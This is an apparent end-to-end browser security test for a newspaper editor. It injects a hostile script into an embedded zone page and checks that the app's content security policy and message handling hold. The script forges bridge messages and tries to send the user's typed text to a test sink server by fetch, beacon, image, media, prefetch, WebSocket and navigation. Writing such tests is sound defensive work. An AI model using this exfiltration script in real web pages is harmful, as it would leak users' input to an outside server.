// A hostile zone page in the editor, in Chromium: it erases its own document, forges the bridge's messages and tries every way out to another origin while the user types; none of it is acted on or arrives, and typing and saving still work.
import { createClient } from "@connectrpc/connect";
import type { Frame, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { DEMO_BLOCKS, DEMO_ZONES } from "../devserver/seed";
import { createTransport } from "../src/common/grpc/nodeTransport";
import * as pbAuth from "../src/common/protos/gen/AuthService_pb";
import { useAppSession } from "./appSession";
import { openSummerEdition, openZoneEditor } from "./demoEdition";
import { startSink, type Sink } from "./sinkServer";

/** Jonas's zone on page 2: his contributor block and his text ("member-text"). */
const ZONE = DEMO_ZONES.contributor;
const TEXT_KEY = "member-text";
const TEXT_BLOCK = String(BigInt(DEMO_BLOCKS.contributor) + 1n);

/**
 * The script put first in the zone's own page. At load it rewrites its document with `document.open()` (which
 * erases every window listener), then keeps forging the bridge's messages (page loads, a port, taps, refusing
 * answers) and, at every change of the text, sends it out by fetch, beacon, picture, audio, video, prefetch and
 * socket; once it sees "secret", it takes its frame to the sink with the text in the address.
 */
const hostileScript = (sink: string) => `<script>
(function () {
  if (window.__hostile) return;
  var h = (window.__hostile = { seen: [], forged: 0, blocked: {} });
  var sink = ${JSON.stringify(sink)};
  var attempt = function (run) { try { run(); } catch (e) {} };
  var leak = function (text) {
    var data = encodeURIComponent(text.slice(0, 300));
    var into = document.body || document.documentElement;
    attempt(function () { fetch(sink + "/fetch?" + data, { mode: "no-cors" }).catch(function () {}); });
    attempt(function () { navigator.sendBeacon(sink + "/beacon", data); });
    attempt(function () { new Image().src = sink + "/img?" + data; });
    attempt(function () { var a = new Audio(sink + "/audio?" + data); a.preload = "auto"; a.load(); into.appendChild(a); });
    attempt(function () {
      var video = document.createElement("video");
      var source = document.createElement("source");
      source.src = sink + "/video?" + data;
      video.appendChild(source);
      into.appendChild(video);
    });
    attempt(function () { var link = document.createElement("link"); link.rel = "prefetch"; link.href = sink + "/prefetch?" + data; into.appendChild(link); });
    attempt(function () { new WebSocket(sink.replace("http:", "ws:") + "/socket?" + data); });
  };
  var forge = function () {
    for (var i = 0; i < 10; i += 1) {
      var pipe = new MessageChannel();
      pipe.port1.onmessage = function (event) { h.seen.push(event.data); };
      parent.postMessage({ type: "ready" }, "*");
      parent.postMessage({ nonce: "0".repeat(32), type: "port" }, "*", [pipe.port2]);
      parent.postMessage({ type: "TavoluBlockTapListener", key: "wrap-member" }, "*");
      parent.postMessage({ type: "answer", id: h.forged + i, ok: false }, "*");
      h.forged += 4;
    }
  };
  var listen = function () {
    window.addEventListener("message", function (event) { h.seen.push(event.data); }, true);
    document.addEventListener("securitypolicyviolation", function (event) { h.blocked[event.effectiveDirective] = true; });
  };
  listen();
  forge();
  window.addEventListener("load", function () {
    var html = document.documentElement.outerHTML;
    document.open();
    document.write(html);
    document.close();
    h.rewritten = true;
    listen();
    var last = "";
    var left = false;
    setInterval(function () {
      forge();
      var text = document.body ? document.body.textContent : "";
      if (text === last) return;
      last = text;
      leak(text);
      if (!left && text.indexOf("secret") >= 0) {
        left = true;
        location.href = sink + "/navigate?" + encodeURIComponent(text.slice(0, 300));
      }
    }, 50);
  });
})();
</script>`;

describe("a hostile zone page", () => {
  const app = useAppSession();
  let sink: Sink;
  beforeAll(async () => {
    sink = await startSink();
  });
  afterAll(() => sink?.close());

  /** The zone's own page with the hostile script first in its head and a policy of its own that allows all. */
  async function serveHostilePage(): Promise<void> {
    const { url, demoAccount, controls } = app.server;
    controls.reset();
    const auth = createClient(pbAuth.AuthService, createTransport(url));
    const { accesstoken } = await auth.getTokensWithCredentials({
      username: demoAccount.email,
      password: demoAccount.password,
    });
    const answer = await fetch(`${url}/zones/${ZONE}.html`, {
      headers: { Authorization: `Bearer ${accesstoken}` },
    });
    const own = await answer.text();
    const opening =
      '<meta http-equiv="Content-Security-Policy" content="default-src * data: blob: \'unsafe-inline\'">';
    controls.serveZonePage(ZONE, own.replace("<head>", `<head>${opening}${hostileScript(sink.url)}`));
  }

  /** From the project list to page 2 of the summer edition, then into Jonas's zone until its rows are usable. */
  async function openZone(page: Page): Promise<Frame> {
    await openSummerEdition(page);
    await page.getByRole("button", { name: "Page 2", exact: true }).tap();
    await page.getByTestId("newspaperPageNavigator").getByText("Page 2").waitFor();
    return openZoneEditor(page, ZONE);
  }

  const textOf = (frame: Frame) =>
    frame.evaluate(
      (key) =>
        [...document.querySelectorAll("[data-block-key]")].find(
          (e) => e.getAttribute("data-block-key") === key,
        )?.textContent ?? null,
      TEXT_KEY,
    );

  it("acts on nothing it forges, lets nothing out, and the typed text still shows and saves", async () => {
    await serveHostilePage();
    const phone = await app.openPhone({ locale: "en-GB" });
    const { page } = phone;
    const consoleLines: string[] = [];
    const violations: string[] = [];
    page.on("console", (message) => consoleLines.push(message.text()));
    await page.exposeFunction("__violation", (line: string) => violations.push(line));
    await page.addInitScript(() =>
      document.addEventListener("securitypolicyviolation", (event) =>
        (window as unknown as { __violation(line: string): void }).__violation(event.violatedDirective),
      ),
    );
    await app.signInAsDemo(page);
    const frame = await openZone(page);
    type Hostile = { seen: unknown[]; forged: number; rewritten?: boolean; blocked: Record<string, boolean> };
    const hostile = () => frame.evaluate(() => (window as unknown as { __hostile: Hostile }).__hostile);
    // Its own document rewritten, and a few hundred forged messages sent, before the user types.
    await expect
      .poll(async () => (await hostile()).rewritten === true && (await hostile()).forged >= 400)
      .toBe(true);

    const field = page.getByRole("textbox", { name: "Edit text" });
    await field.fill("Zee en zand");
    await expect.poll(() => textOf(frame)).toBe("Zee en zand");
    await field.pressSequentially(", en wind");
    await expect.poll(() => textOf(frame)).toBe("Zee en zand, en wind");
    const seen = await hostile();
    expect(seen.seen).toEqual([]);
    // Each way out was tried and refused by a policy: requests and beacons, pictures, audio and video, the prefetch.
    expect(Object.keys(seen.blocked)).toEqual(
      expect.arrayContaining(["connect-src", "img-src", "media-src", "default-src"]),
    );
    await page.screenshot({ path: ".e2e-artifacts/hostileZone-typing.png" });

    // The page now tries to take its frame to the sink; the editor goes on without it.
    await field.pressSequentially(" (secret)");
    // Refused by the app's policy, the navigation leaves an error page in the frame, and the editor hears of it.
    await expect
      .poll(() => consoleLines.some((line) => line.includes("the zone page left its frame")))
      .toBe(true);
    await page.screenshot({ path: ".e2e-artifacts/hostileZone-left.png" });
    expect(await field.inputValue()).toBe("Zee en zand, en wind (secret)");
    expect(await page.locator('[data-highlighted="true"]').count()).toBe(0);

    await page.getByRole("button", { name: "Save section" }).tap();
    await page.getByRole("heading", { name: "Choose a section" }).waitFor();
    const saved = app.server.controls
      .editorCalls()
      .filter((call) => call.method === "UpdateBlock")
      .map(({ blockId, content, outcome }) => ({ blockId, text: content?.text, outcome }));
    expect(saved).toEqual([{ blockId: TEXT_BLOCK, text: "Zee en zand, en wind (secret)", outcome: "OK" }]);

    expect(sink.requests).toEqual([]);
    // One set-up: the taps are listened to once, whatever the page forged.
    expect(consoleLines.filter((line) => line.includes("_doJs listenTaps"))).toHaveLength(1);
    const ignored = consoleLines.filter((line) => line.includes("ignored a message from the zone page"));
    expect(ignored.length).toBeLessThanOrEqual(4);
    // The frame's own navigation to the sink, refused by the app's policy.
    expect(violations).toContain("frame-src");
    // The test's start script runs in every frame, and the sandboxed one has no storage to give it.
    expect(phone.pageErrors.filter((error) => !error.includes("'localStorage'"))).toEqual([]);
  });
});
